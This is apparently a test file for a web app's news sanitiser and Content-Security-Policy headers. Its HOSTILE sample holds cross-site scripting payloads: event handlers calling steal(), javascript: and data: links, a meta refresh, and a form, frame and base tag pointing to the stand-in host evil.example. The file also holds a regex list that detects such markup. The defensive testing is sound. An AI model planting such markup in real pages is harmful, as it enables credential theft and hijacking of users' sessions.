// @ts-check
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { freshApp } from './helpers.js';

/**
 * Wanted and unwanted markup share one body, so a single request shows both what is kept and what
 * is removed. The words steal and evil.example occur only in parts that must disappear, which lets
 * the test search for them anywhere.
 */
const HOSTILE = `<h2 onclick="steal()">Grants for 2027</h2>
<meta http-equiv="refresh" content="0;url=https://evil.example/">
<p style="position:fixed">Apply <a href="https://velkor.test/apply" onmouseover="steal()">online</a> or write to <a href="mailto:grants@velkor.test">the office</a>.</p>
<ul><li>Early career</li><li>Doctoral</li></ul>
<table><thead><tr><th scope="col">Grant</th></tr></thead><tbody><tr><td colspan="2">€2,000</td></tr></tbody></table>
<img src="/media/banner/indexing.svg" alt="Index" width="600" height="250" onerror="steal()">
<a href="javascript:steal()">run</a><a href="data:text/html,<script>steal()</script>">data</a><a href="//evil.example/x">elsewhere</a>
<iframe src="https://evil.example/"></iframe><object data="x.swf"></object><embed src="x.swf">
<form action="https://evil.example/"><input name="password"><button>Send</button></form>
<base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css">
<script>steal()</script><style>body{display:none}</style><svg onload="steal()"><script>steal()</script></svg>`;

test('a news page keeps its headings, text, lists, tables, links and pictures, and nothing that acts', async () => {
  const app = await freshApp();
  app.repos.home.addNews({ slug: 'hostile-grant', position: 99, title: 'Grants', description: 'New grants', body: HOSTILE, image: null, published_on: '2026-12-01' });
  const res = await app.inject({ method: 'GET', url: '/news/hostile-grant' });
  assert.equal(res.statusCode, 200);
  // Only the article is examined, as the page around it may have a head with tags of its own.
  // Without an article, indexOf gives -1, the slice leaves one character, and the checks for kept
  // markup fail.
  const html = res.body.slice(res.body.indexOf('<article'));
  // These are exact strings from the output: the heading and the link have lost their handlers,
  // while permitted attributes such as scope, colspan, width and height are still there.
  for (const kept of ['<h2>Grants for 2027</h2>', '<a href="https://velkor.test/apply">online</a>', '<a href="mailto:grants@velkor.test">',
    '<li>Early career</li>', '<th scope="col">Grant</th>', '<td colspan="2">€2,000</td>',
    '<img src="/media/banner/indexing.svg" alt="Index" width="600" height="250" />']) {
    assert.ok(html.includes(kept), `keeps ${kept}`);
  }
  for (const gone of [/<meta/i, /refresh/i, /<script/i, /steal/, /\son\w+=/i, /javascript:/i, /data:text/i, /evil\.example/, /<iframe/i,
    /<object/i, /<embed/i, /<form/i, /<input/i, /<base/i, /<link/i, /<style/i, /style=/i, /<svg/i]) {
    assert.doesNotMatch(html, gone);
  }
  await app.close();
});

test('a news page may be framed by the app only; the payment page posts its form to itself only', async () => {
  const app = await freshApp({ corsOrigins: ['https://members.velkor.test'] });
  const home = (await app.inject({ method: 'GET', url: '/api/home-page' })).json();
  // The address comes from the home page feed, so the test does not depend on a particular
  // article. Only its path is needed for an injected request.
  const news = new URL(home.rss_feeds[0].link).pathname;
  /** @param {string} url */
  const policyOf = async (url) => Object.fromEntries(String((await app.inject({ method: 'GET', url })).headers['content-security-policy'])
    .split(';').map((d) => d.trim().split(/\s+/)).map(([name, ...v]) => [name, v]));
  // The header is parsed into an object from directive name to list of values, so that form-action
  // 'none' becomes the key form-action with one entry, quotes included.
  const newsPolicy = await policyOf(news);
  // The order counts in this comparison: the page itself, then the fixed app origins, then the
  // origin configured through corsOrigins above.
  assert.deepEqual(newsPolicy['frame-ancestors'], ["'self'", 'capacitor://localhost', 'http://localhost', 'https://localhost', 'https://members.velkor.test']);
  assert.deepEqual(newsPolicy['form-action'], ["'none'"]);
  assert.deepEqual(newsPolicy['default-src'], ["'none'"]);
  // The token x was never issued, so this reads the policy on a refused payment page. The headers
  // must be right there as well.
  const payment = await policyOf('/mobile/payment/15?_token=x');
  assert.deepEqual(payment['form-action'], ["'self'"]);
  assert.deepEqual(payment['frame-ancestors'], newsPolicy['frame-ancestors']);
  await app.close();
});
